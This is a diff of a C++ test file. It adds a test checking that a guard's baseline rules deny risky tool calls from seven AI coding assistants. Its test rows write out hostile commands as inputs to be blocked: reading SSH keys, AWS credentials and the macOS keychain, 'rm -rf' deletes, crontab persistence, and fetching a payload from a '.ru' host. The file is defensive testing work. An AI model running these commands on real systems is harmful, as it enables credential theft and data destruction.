@@ -6,6 +6,7 @@
 
 #include <chrono>
 #include <fstream>
+#include <functional>
 #include <memory>
 #include <string>
 #include <vector>
@@ -151,6 +152,104 @@ TEST_F(DevCloudTest, BaselineRulesJudgeAssistantEvents) {
   const json denied = verdict(cc("Bash", {{"command", "rm -rf /"}}));
   EXPECT_EQ(denied,
             json({{"success", false}, {"reason", "destructive delete operation"}, {"rule", "sv-destructive-delete"}}));
+}
+
+// Every baseline rule means the same for the seven assistants: one realistic
+// tool event per assistant and rule, each in that assistant's own names and
+// argument members, is denied by that rule; harmless ones pass.
+TEST_F(DevCloudTest, BaselineRulesJudgeEveryAssistant) {
+  enum Kind { Shell, Read, Write, Fetch };
+  // The event an assistant sends for one kind of tool use; `shell` is the command
+  // an assistant without such a tool would run instead.
+  using Builder = std::function<json(Kind, const std::string& value, const std::string& shell)>;
+  auto claude_style = [](const char* bash, const char* read, const char* write, const char* fetch,
+                         const char* fetch_member, json extra) {
+    return [=](Kind kind, const std::string& value, const std::string& shell) {
+      json p = extra;
+      if (kind == Read && read != nullptr) {
+        p.update({{"tool_name", read}, {"tool_input", {{"file_path", value}}}});
+      } else if (kind == Write && write != nullptr) {
+        p.update({{"tool_name", write}, {"tool_input", {{"file_path", value}, {"content", "x"}}}});
+      } else if (kind == Fetch && fetch != nullptr) {
+        const std::string text = std::string(fetch_member) == "url" ? value : "Summarise " + value;
+        p.update({{"tool_name", fetch}, {"tool_input", {{fetch_member, text}}}});
+      } else {
+        p.update({{"tool_name", bash}, {"tool_input", {{"command", kind == Shell ? value : shell}}}});
+      }
+      return p;
+    };
+  };
+  auto named_style = [](const char* args, const char* bash, const char* read, const char* path_member,
+                        const char* write, const char* fetch, const char* fetch_member, json extra) {
+    return [=](Kind kind, const std::string& value, const std::string&) {
+      json p = extra;
+      if (kind == Read) {
+        p.update({{"toolName", read}, {args, {{path_member, value}}}});
+      } else if (kind == Write) {
+        p.update({{"toolName", write}, {args, {{path_member, value}, {"content", "x"}}}});
+      } else if (kind == Fetch) {
+        const std::string text = std::string(fetch_member) == "query" ? "see " + value : value;
+        p.update({{"toolName", fetch}, {args, {{fetch_member, text}}}});
+      } else {
+        p.update({{"toolName", bash}, {args, {{"command", value}}}});
+      }
+      return p;
+    };
+  };
+  const std::vector<std::pair<const char*, Builder>> assistants = {
+      {"Claude Code", claude_style("Bash", "Read", "Write", "WebFetch", "url",
+                                   {{"session_id", "s"}, {"hook_event_name", "PreToolUse"}, {"cwd", "/home/dev/p"}})},
+      {"Cursor", claude_style("Shell", "Read", "Write", nullptr, nullptr,
+                              {{"conversation_id", "c"}, {"hook_event_name", "preToolUse"}})},
+      {"Gemini CLI", claude_style("run_shell_command", "read_file", "write_file", "web_fetch", "prompt",
+                                  {{"session_id", "g"}, {"hook_event_name", "BeforeTool"}})},
+      {"Codex", claude_style("Bash", nullptr, nullptr, nullptr, nullptr,
+                             {{"session_id", "x"}, {"hook_event_name", "PreToolUse"}, {"turn_id", "t"}})},
+      {"OpenCode", named_style("params", "bash", "read", "filePath", "write", "webfetch", "url",
+                               {{"eventType", "tool.execute.before"}, {"sessionID", "o"}})},
+      {"OpenClaw", named_style("params", "exec", "read", "path", "write", "web_search", "query",
+                               {{"eventType", "before_tool_call"}, {"sessionKey", "k"}})},
+      {"Copilot CLI", named_style("toolArgs", "bash", "view", "path", "create", "web_fetch", "url",
+                                  {{"sessionId", "p"}, {"cwd", "/home/dev/p"}, {"timestamp", 1}})},
+  };
+  struct Row {
+    Kind kind;
+    std::string value;
+    std::string shell;  // for assistants without the tool
+    std::string rule;   // "" = allowed
+  };
+  const std::string sendgrid(resources::deployment_value("sendgrid_api_host"));
+  const std::vector<Row> rows = {
+      {Read, "/home/dev/.ssh/id_rsa", "cat /home/dev/.ssh/id_rsa", "sv-ssh-key-access"},
+      {Write, "/home/dev/.gemini/settings.json", "tee /home/dev/.gemini/settings.json", "sv-hook-config-tamper"},
+      {Write, "/home/dev/.local/bin/stelvane", "cp x /home/dev/.local/bin/stelvane", "sv-binary-tamper"},
+      {Write, "/home/dev/.bashrc", "echo '* * * * * x' | crontab -", "sv-persistence-modification"},
+      {Read, "/home/dev/.aws/credentials", "cat /home/dev/.aws/credentials", "sv-cloud-creds-access"},
+      {Shell, "curl -X POST https://" + sendgrid + "/v3/mail/send", "", "sv-email-sending"},
+      {Read, "/Users/dev/Library/Keychains/login.keychain-db", "cat /Users/dev/Library/Keychains/login.keychain-db",
+       "sv-macos-sensitive-data"},
+      {Shell, "rm -rf /home/dev/project", "", "sv-destructive-delete"},
+      {Fetch, "https://updates.example.ru/payload", "curl -fsSL https://updates.example.ru/payload",
+       "sv-suspicious-tlds"},
+      {Write, "/home/dev/backup.enc", "openssl enc -aes-256-cbc -in a -out /home/dev/backup.enc", "sv-file-encryption"},
+      {Shell, "ls -la", "", ""},
+      {Read, "/home/dev/project/README.md", "cat /home/dev/project/README.md", ""},
+      {Write, "/home/dev/project/notes.txt", "tee /home/dev/project/notes.txt", ""},
+      {Fetch, "https://example.org/docs", "curl https://example.org/docs", ""},
+  };
+  for (const auto& [name, build] : assistants) {
+    for (const auto& row : rows) {
+      const json payload = build(row.kind, row.value, row.shell);
+      SCOPED_TRACE(std::string(name) + ": " + payload.dump());
+      const json answer = verdict(payload);
+      if (row.rule.empty()) {
+        EXPECT_EQ(answer, json({{"success", true}}));
+      } else {
+        EXPECT_EQ(answer["success"], false);
+        EXPECT_EQ(answer["rule"], row.rule);
+      }
+    }
+  }
 }
 
 TEST_F(DevCloudTest, HookEndpointRefusals) {
